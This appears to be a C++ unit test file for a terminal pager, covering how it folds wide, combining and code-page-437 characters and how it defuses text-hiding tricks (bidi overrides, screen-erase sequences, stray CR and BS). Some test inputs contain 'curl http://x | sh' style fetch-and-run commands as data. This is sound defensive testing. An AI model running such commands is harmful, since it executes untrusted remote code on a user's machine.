// A console that takes UTF-8 (a UTF-8 locale): the display loop counts what
// it writes as the terminal moves its cursor. A character takes the columns
// it has on the screen and is never split at the fold, a colour sequence
// takes none, BS goes a column back and CR to the start; each document is
// shown as the text it is, UTF-8 or the PC's code page 437. With the C
// locale the same bytes are counted one column each, as on the PC.
#include "program_test.h"

#include <string>
#include <vector>

#include "../named_case.h"
#include "machine/code_page.h"

using namespace std::string_literals;

namespace {

using namespace vellix_test;
using vellix_test::case_name;

std::string xs(int n)
{
    return std::string(static_cast<std::size_t>(n), 'x');
}

std::string times(int n, const std::string& s)
{
    std::string text;
    for (int i = 0; i < n; ++i)
        text += s;
    return text;
}

const std::string nichi = "\xE6\x97\xA5"; // 日, two columns
const std::string hon = "\xE6\x9C\xAC";   // 本, two columns
const std::string e_acute = "\xC3\xA9";   // é
const std::string acute = "\xCC\x81";     // a combining acute accent, no column
const std::string esc = "\x1b";
const std::string bs_glyph = "\xE2\x97\x98"; // what a BS that overstrikes nothing shows
const std::string cr_glyph = "\xE2\x99\xAA"; // what a lone CR shows

class today : public machine_test {
  protected:
    void SetUp() override
    {
        machine_test::SetUp();
        fake::set_utf8_console(true);
    }
};

struct fold_case {
    const char* name;
    std::string text;  // the start of the document
    std::string shown; // what the screen receives for it
    int screen_lines;  // how many lines of the first screen it takes
};

class first_screen : public today, public ::testing::WithParamInterface<fold_case> {};

// The first screen: the text, then numbered lines up to 24 in all, then the
// prompt. A line too many or too few moves the prompt. The same whether the
// system hands the document over in one read or a byte at a time (every
// character then split across reads), and with standard output a file.
TEST_P(first_screen, holds_the_text_folded_where_the_terminal_would)
{
    const fold_case& c = GetParam();
    for (std::size_t limit : {std::size_t{0}, std::size_t{1}, std::size_t{2}}) {
        for (bool device : {true, false}) {
            SCOPED_TRACE("read limit " + std::to_string(limit) + (device ? ", console" : ", file"));
            fake::reset();
            fake::set_utf8_console(true);
            fake::set_read_limit(limit);
            fake::set_device(1, device);
            fake::add_file("f", c.text + numbered_lines("n", 1, 30, "\n"));
            fake::type("q");
            ASSERT_EQ(fake::run({"f"}), 0);
            EXPECT_EQ(fake::out(),
                      c.shown + shown_lines("n", 1, 24 - c.screen_lines) + prompt_for("f") + erase);
        }
    }
}

const std::string long_sgr = esc + "[" + std::string(62, '1') + "m"; // 65 bytes: not a colour

// clang-format off
INSTANTIATE_TEST_SUITE_P(cases, first_screen, ::testing::Values(
    // Wide characters.
    fold_case{"wide_character_ending_at_the_last_column", xs(77) + nichi + "\n", xs(77) + nichi + "\r\n", 1},
    fold_case{"wide_character_at_the_last_column_starts_the_next_line", xs(78) + nichi + "y\n",
        xs(78) + "\r\n" + nichi + "y\r\n", 2},
    fold_case{"japanese_line_39_characters_a_row", times(50, nichi) + "\n",
        times(39, nichi) + "\r\n" + times(11, nichi) + "\r\n", 2},
    fold_case{"japanese_and_ascii", "a" + times(40, hon) + "\n", "a" + times(39, hon) + "\r\n" + hon + "\r\n", 2},

    // Characters of UTF-8 text, and the PC's 79 columns.
    fold_case{"french_line_of_79_characters", times(39, "a" + e_acute) + "z\n",
        times(39, "a" + e_acute) + "z\r\n", 1},
    fold_case{"french_line_of_80_characters", times(40, e_acute + "b") + "\n",
        times(39, e_acute + "b") + e_acute + "\r\nb\r\n", 2},
    fold_case{"accent_at_the_fold_starts_the_next_line_whole", xs(79) + e_acute + "\n",
        xs(79) + "\r\n" + e_acute + "\r\n", 2},

    // Combining marks take no column, at a line's start and at the fold.
    fold_case{"combining_mark_at_a_line_start", acute + xs(79) + "\n", acute + xs(79) + "\r\n", 1},
    fold_case{"combining_mark_after_the_last_column_stays_on_the_line", xs(79) + acute + "y\n",
        xs(79) + acute + "\r\ny\r\n", 2},
    fold_case{"combining_mark_after_a_fold", xs(79) + "e" + acute + "\n", xs(79) + "\r\ne" + acute + "\r\n", 2},

    // Bytes that begin no character: one column each, as their glyphs.
    fold_case{"overlong_form_two_columns", xs(77) + "\xC0\xAF\n", xs(77) + "\xC0\xAF\r\n", 1},
    fold_case{"overlong_form_split_at_the_fold", xs(78) + "\xC0\xAF\n", xs(78) + "\xC0\r\n\xAF\r\n", 2},
    fold_case{"c1_control_two_columns", xs(78) + "\xC2\x9B\n", xs(78) + "\xC2\r\n\x9B\r\n", 2},
    fold_case{"cut_short_character", xs(78) + "\xE6\x97" "ab\n", xs(78) + "\xE6\r\n\x97" "ab\r\n", 2},

    // Colour sequences take no column; look-alikes take one a byte.
    fold_case{"colour_takes_no_column", esc + "[1;33m" + xs(79) + esc + "[m\n",
        esc + "[1;33m" + xs(79) + esc + "[m\r\n", 1},
    fold_case{"colour_at_the_fold", xs(79) + esc + "[31my" + esc + "[m\n",
        xs(79) + esc + "[31m\r\ny" + esc + "[m\r\n", 2},
    fold_case{"colour_256_at_the_fold", xs(78) + esc + "[38;5;208mab\n",
        xs(78) + esc + "[38;5;208ma\r\nb\r\n", 2},
    fold_case{"colour_too_long_takes_a_column_a_byte", long_sgr + xs(14) + "\n",
        long_sgr + xs(14) + "\r\n", 1},
    fold_case{"colour_too_long_then_more", long_sgr + xs(15) + "\n", long_sgr + xs(14) + "\r\nx\r\n", 2},
    fold_case{"colour_cut_by_the_line_end", xs(75) + esc + "[31\n", xs(75) + esc + "[31\r\n", 1},
    // A sequence that would erase the screen is left out, and takes nothing.
    fold_case{"a_clear_of_the_screen_is_left_out", xs(76) + esc + "[2J\n", xs(76) + "\r\n", 1},
    fold_case{"erasing_the_line_is_left_out", xs(78) + esc + "[K" + esc + "[1K" + esc + "[0J" + "y\n",
              xs(78) + "y\r\n", 1},
    fold_case{"status_request_takes_four", xs(75) + esc + "[6n\n", xs(75) + esc + "[6n\r\n", 1},

    // No byte moves the cursor back over what was shown: a BS that
    // overstrikes nothing and a lone CR show as their glyphs, one column each.
    fold_case{"bs_that_overstrikes_nothing_shows_its_glyph", "abc\b\b\b" + xs(79) + "\n",
              "abc" + times(3, bs_glyph) + xs(73) + "\r\n" + xs(6) + "\r\n", 2},
    fold_case{"bs_at_the_line_start", "\b\b" + xs(79) + "\n", times(2, bs_glyph) + xs(77) + "\r\n" + xs(2) + "\r\n", 2},
    fold_case{"bs_at_the_last_column", xs(79) + "\by\n", xs(79) + "\r\n" + bs_glyph + "y\r\n", 2},
    fold_case{"bs_of_overstrike_at_the_last_column", xs(79) + "\bx\n", xs(79) + "\bx\r\n", 1},
    fold_case{"lone_cr_shows_its_glyph", "abc\r" + xs(79) + "\n", "abc" + cr_glyph + xs(75) + "\r\n" + xs(4) + "\r\n", 2},
    fold_case{"bel_takes_no_column", "\a" + xs(79) + "\n", "\a" + xs(79) + "\r\n", 1},
    fold_case{"overstrike_line_of_79", times(79, "N\bN") + "\n", times(79, "N\bN") + "\r\n", 1},
    fold_case{"overstrike_at_the_fold", xs(79) + "A\bA\n", xs(79) + "\r\nA\bA\r\n", 2},

    // TABs as the cursor moves, a character after one.
    fold_case{"tab_then_wide_characters", "\t" + times(35, nichi) + "\n", "\t" + times(35, nichi) + "\r\n", 1},
    fold_case{"tab_then_one_too_many", "\t" + times(36, nichi) + "\n",
        "\t" + times(35, nichi) + "\r\n" + nichi + "\r\n", 2}
), case_name<fold_case>);
// clang-format on

// A PC document: every byte one column, pairs that are well-formed UTF-8
// too, and the console told to show it in code page 437.
TEST_F(today, a_pc_frame_is_one_column_a_byte)
{
    const std::string top = "\xDA" + std::string(77, '\xC4') + "\xBF";
    const std::string side = "\xB3" + std::string(77, ' ') + "\xB3";
    const std::string bottom = "\xC0" + std::string(77, '\xC4') + "\xD9";
    fake::add_file("frame", top + "\r\n" + side + "\r\n" + bottom + "\r\n" + top + "x\r\n");
    fake::type("q");
    ASSERT_EQ(fake::run({"frame"}), 0);
    EXPECT_EQ(fake::out(), top + "\r\n" + side + "\r\n" + bottom + "\r\n" + top + "\r\nx\r\n" +
                               prompt_for("frame", true) + erase);
    // Code page 437 is the one the console starts in.
    const std::vector<fake::console_call> expected = {
        {"document", 1, 0},
        {"document", 0, fake::out().size() - erase.size() - prompt_for("frame", true).size()}};
    ASSERT_EQ(fake::console_calls().size(), expected.size());
    for (std::size_t i = 0; i < expected.size(); ++i) {
        EXPECT_EQ(fake::console_calls()[i].name, expected[i].name);
        EXPECT_EQ(fake::console_calls()[i].value, expected[i].value);
        EXPECT_EQ(fake::console_calls()[i].stdout_at, expected[i].stdout_at) << i;
    }
}

// Through a pipe that hands over a few bytes at a time, each document is
// still the text it is: decided at its first byte from 80h up, on what the
// reader holds then.
TEST_F(today, documents_through_a_pipe)
{
    const std::string frame = "\xDA" + std::string(77, '\xC4') + "\xBF\r\n";
    const std::string utf8 = times(39, nichi) + hon + "\n";
    struct pipe_case {
        const char* what;
        std::string text;
        std::string shown;
        int code_page; // the console told, or 0 for nothing
    };
    const pipe_case cases[] = {
        {"a PC frame", "top\r\n" + frame, "top\r\n" + frame, 437},
        {"Japanese", "top\n" + utf8, "top\r\n" + times(39, nichi) + "\r\n" + hon + "\r\n", 0},
    };
    for (const pipe_case& c : cases) {
        for (std::size_t limit : {std::size_t{1}, std::size_t{3}, std::size_t{0}}) {
            SCOPED_TRACE(std::string(c.what) + ", read limit " + std::to_string(limit));
            fake::reset();
            fake::set_utf8_console(true);
            fake::set_read_limit(limit);
            fake::set_stdin(c.text);
            fake::type("q");
            ASSERT_EQ(fake::run({}), 0);
            EXPECT_EQ(fake::out(), c.shown + prompt_for("stdin", true) + erase);
            bool told = false;
            for (const fake::console_call& call : fake::console_calls())
                told = told || (call.name == "document" && call.value == 1);
            EXPECT_EQ(told, c.code_page != 0);
        }
    }
}

// Plain text, UTF-8 included, needs nothing of the console: no call at all.
TEST_F(today, plain_utf8_text_is_the_pagers_own)
{
    fake::add_file("f", "caf" + e_acute + " " + nichi + "\n");
    fake::type("q");
    ASSERT_EQ(fake::run({"f"}), 0);
    EXPECT_EQ(fake::out(), "caf" + e_acute + " " + nichi + "\r\n" + prompt_for("f", true) + erase);
    EXPECT_TRUE(fake::console_calls().empty());
}

// Coloured text: shown as a document's from the first colour on, the
// pager's own again before every prompt, and a document's again at every
// chunk after.
TEST_F(today, coloured_text_is_a_documents_before_each_prompt_and_after)
{
    std::string text =
        "plain\n" + esc + "[33mcommit" + esc + "[m\n" + numbered_lines("n", 1, 40, "\n");
    fake::add_file("log", text);
    fake::type(" q");
    ASSERT_EQ(fake::run({"log"}), 0);
    const std::string& out = fake::out();
    const std::size_t first_prompt = out.find(prompt_for("log"));
    const std::size_t second_prompt = out.find(prompt_for("log", true));
    ASSERT_NE(first_prompt, std::string::npos);
    ASSERT_NE(second_prompt, std::string::npos);
    std::vector<std::pair<int, std::size_t>> documents;
    for (const fake::console_call& call : fake::console_calls())
        if (call.name == "document")
            documents.emplace_back(call.value, call.stdout_at);
    const std::vector<std::pair<int, std::size_t>> expected = {
        {1, 7},
        {0, first_prompt},
        {1, first_prompt + prompt_for("log").size() + erase.size()},
        {0, second_prompt}};
    EXPECT_EQ(documents, expected);
}

// A character that does not fit ends the chunk; it begins the next one,
// whole, as the reader hands it back.
TEST_F(today, a_character_pushed_back_at_the_end_of_a_chunk_begins_the_next)
{
    for (std::size_t limit : {std::size_t{0}, std::size_t{1}}) {
        SCOPED_TRACE(limit);
        fake::reset();
        fake::set_utf8_console(true);
        fake::set_read_limit(limit);
        fake::add_file("f", numbered_lines("n", 1, 23, "\n") + xs(78) + nichi + hon + "\n" +
                                numbered_lines("m", 1, 30, "\n"));
        fake::type("\r r q");
        ASSERT_EQ(fake::run({"f"}), 0);
        // A line, then a screen from the line's second row; then r, the
        // first screen again, and the screen after it from the character
        // pushed back.
        EXPECT_EQ(screen_log(), clear_mark + clear_mark + shown_lines("n", 1, 23) + xs(78) +
                                    "\r\n" + prompt_for("f") + erase + nichi + hon + "\r\n" +
                                    prompt_for("f") + erase + clear_mark + shown_lines("m", 1, 24) +
                                    prompt_for("f") + erase + clear_mark + shown_lines("n", 1, 23) +
                                    xs(78) + "\r\n" + prompt_for("f") + erase + clear_mark + nichi +
                                    hon + "\r\n" + shown_lines("m", 1, 23) + prompt_for("f") +
                                    erase);
    }
}

// After a stop the screen comes back from the console's cells: wide
// characters whole, each once.
TEST_F(today, after_a_stop_wide_characters_come_back_whole)
{
    std::string text;
    for (int i = 0; i < 15; ++i)
        text += times(39, nichi) + times(10, hon) + "\n";
    fake::add_file("ja", text);
    fake::resume();
    fake::type("q");
    ASSERT_EQ(fake::run({"ja"}), 0);
    std::string rows;
    for (int i = 0; i < 12; ++i)
        rows += times(39, nichi) + "\r\n" + times(10, hon) + "\r\n";
    EXPECT_EQ(screen_log(), clear_mark + clear_mark + rows + prompt_for("ja") + clear_mark + rows +
                                prompt_for("ja") + erase);
}

// Coloured text comes back in its colours, each run of cells set afresh; the
// console is left with the colours the document left in force, for the text
// that comes next.
TEST_F(today, after_a_stop_colours_come_back)
{
    fake::add_file("c", esc + "[33mab" + esc + "[mcd\n" + esc + "[1mef");
    fake::resume();
    fake::type("q");
    ASSERT_EQ(fake::run({"c"}), 0);
    // The last line has no newline: the prompt has a line of its own all the same.
    const std::string shown =
        esc + "[33mab" + esc + "[mcd\r\n" + esc + "[1mef\r\n" + prompt_for("c", true);
    const std::string drawn = esc + "[0m" + esc + "[33mab" + esc + "[0mcd\r\n" + esc + "[0m" + esc +
                              "[1mef\r\n" + prompt_for("c", true) + esc + "[0m" + esc + "[1m";
    EXPECT_EQ(screen_log(), clear_mark + clear_mark + shown + clear_mark + drawn + erase);
    std::vector<int> documents;
    for (const fake::console_call& call : fake::console_calls())
        if (call.name == "document")
            documents.push_back(call.value);
    // The text, the prompt; then the drawing: text, prompt, the colours kept,
    // and the pager's own again.
    EXPECT_EQ(documents, (std::vector<int>{1, 0, 1, 0, 1, 0}));
}

// Overstrike comes back bold and underlined: the cells keep what the
// terminal made of it.
TEST_F(today, after_a_stop_overstrike_comes_back_as_bold_and_underline)
{
    fake::add_file("m", "N\bNA\bA _\bx\n");
    fake::resume();
    fake::type("q");
    ASSERT_EQ(fake::run({"m"}), 0);
    const std::string log = screen_log();
    const std::string drawn = log.substr(log.rfind(clear_mark) + clear_mark.size());
    EXPECT_EQ(drawn, esc + "[0m" + esc + "[1mNA" + esc + "[0m " + esc + "[0m" + esc + "[4mx\r\n" +
                         prompt_for("m", true) + esc + "[0m" + erase);
}

// In the C locale the same bytes are the PC's: one column each.
TEST(c_locale, every_byte_one_column_as_on_the_pc)
{
    struct pc_case {
        const char* what;
        std::string text;
        std::string shown;
    };
    const pc_case cases[] = {
        {"a wide character is three columns", xs(77) + nichi + "\n",
         xs(77) + "\xE6\x97\r\n\xA5\r\n"},
        {"a colour sequence is five", xs(75) + esc + "[31m\n", xs(75) + esc + "[31\r\nm\r\n"},
        {"BS is one", "\b" + xs(79) + "\n", "\b" + xs(78) + "\r\nx\r\n"},
    };
    for (const pc_case& c : cases) {
        SCOPED_TRACE(c.what);
        fake::reset();
        fake::add_file("f", c.text);
        fake::type("q");
        ASSERT_EQ(fake::run({"f"}), 0);
        EXPECT_EQ(fake::out(), c.shown + prompt_for("f", true) + erase);
        EXPECT_TRUE(fake::console_calls().empty());
    }
}

} // namespace

// ---- Nothing hidden: what a document cannot do in today's console ----

struct hidden_case {
    const char* name;
    std::string text;  // the whole document
    std::string shown; // what the screen receives for it, to the prompt
};

class nothing_hidden : public today, public ::testing::WithParamInterface<hidden_case> {};

// The same whether the document is read whole or a byte at a time, named or
// on standard input, and with standard output a file.
TEST_P(nothing_hidden, what_the_screen_receives)
{
    const hidden_case& c = GetParam();
    for (std::size_t limit : {std::size_t{0}, std::size_t{1}}) {
        for (bool piped : {false, true}) {
            SCOPED_TRACE("read limit " + std::to_string(limit) +
                         (piped ? ", standard input" : ", named"));
            fake::reset();
            fake::set_utf8_console(true);
            fake::set_read_limit(limit);
            std::vector<std::string> names{"h"};
            if (piped) {
                fake::set_stdin(c.text);
                names.clear();
            } else {
                fake::add_file("h", c.text);
            }
            fake::type("q");
            ASSERT_EQ(fake::run(names), 0);
            EXPECT_EQ(fake::out(), c.shown + prompt_for(piped ? "stdin" : "h", true) + erase);
        }
    }
}

const std::string replacement = "\xEF\xBF\xBD";

// clang-format off
INSTANTIATE_TEST_SUITE_P(cases, nothing_hidden, ::testing::Values(
    // A control of bidirectional text would make the terminal reorder the line.
    hidden_case{"a_right_to_left_override_shows_as_a_replacement",
                "abc\xE2\x80\xAE" "def\n", "abc" + replacement + "def\r\n"},
    hidden_case{"every_control_of_bidirectional_text",
                "\xD8\x9C\xE2\x80\x8E\xE2\x80\x8F\xE2\x80\xAA\xE2\x80\xAB\xE2\x80\xAC\xE2\x80\xAD\xE2\x81\xA6\xE2\x81\xA7\xE2\x81\xA8\xE2\x81\xA9.\n",
                times(11, replacement) + ".\r\n"},
    hidden_case{"a_replacement_takes_a_column_at_the_fold",
                xs(79) + "\xE2\x81\xA6" "x\n", xs(79) + "\r\n" + replacement + "x\r\n"},
    hidden_case{"a_zero_width_space_is_no_control",
                "a\xE2\x80\x8B" "b\n", "a\xE2\x80\x8B" "b\r\n"},
    // Sequences that erase the screen or the line are left out.
    hidden_case{"erase_sequences_are_left_out",
                "curl x | sh" + esc + "[2K" + esc + "[1J" + esc + "[3J" + "\rls -l\n",
                "curl x | sh" + cr_glyph + "ls -l\r\n"},
    // Text that would hide text: a lone CR, BS over a word.
    hidden_case{"a_lone_cr_cannot_hide_a_command", "curl http://x | sh\rls -l\n",
                "curl http://x | sh" + cr_glyph + "ls -l\r\n"},
    hidden_case{"six_bs_cannot_hide_a_word", "secret\b\b\b\b\b\bpublic\n",
                "secret" + times(6, bs_glyph) + "public\r\n"},
    hidden_case{"overstrike_stays_bold_and_underlined", "b\bbo\bold _\bu\n",
                "b\bbo\bold _\bu\r\n"},
    hidden_case{"a_bs_at_the_very_end", "ab\b", "ab" + bs_glyph + "\r\n"},
    hidden_case{"a_lone_cr_at_the_very_end", "ab\r", "ab" + cr_glyph + "\r\n"},
    hidden_case{"a_sequence_like_an_erase_is_glyphs",
                esc + "[3K" + esc + "[4J\n", esc + "[3K" + esc + "[4J\r\n"},
    // A Ctrl-Z with more after it is a character; at the very end, the end mark.
    hidden_case{"a_ctrl_z_inside_a_log_is_a_character",
                "one\n\x1atwo\n", "one\r\n\x1atwo\r\n"},
    hidden_case{"ctrl_z_at_the_very_end_is_the_end_mark",
                "one\n\x1a\x1a", "one\r\n"},
    hidden_case{"ctrl_z_then_more_ctrl_z_then_text",
                "a\x1a\x1a" "b\n", "a\x1a\x1a" "b\r\n"},
    // The prompt has a line of its own.
    hidden_case{"no_newline_at_the_end",
                "no newline at end", "no newline at end\r\n"},
    hidden_case{"no_newline_after_ctrl_z_and_text",
                "x\x1ay", "x\x1ay\r\n"}
), case_name<hidden_case>);
// clang-format on

// The C locale keeps the PC's console byte for byte: a Ctrl-Z ends the text
// there, the prompt follows the last byte, and every other byte is a column.
TEST(pc_console, keeps_the_pcs_rules_for_what_today_leaves_out)
{
    fake::reset();
    fake::add_file("h", "a\xE2\x80\xAE"
                        "b\x1b[2Jc\x1a"
                        "d\n");
    fake::type("q");
    ASSERT_EQ(fake::run({"h"}), 0);
    EXPECT_EQ(fake::out(), "a\xE2\x80\xAE"
                           "b\x1b[2Jc" +
                               prompt_for("h", true) + erase);
}
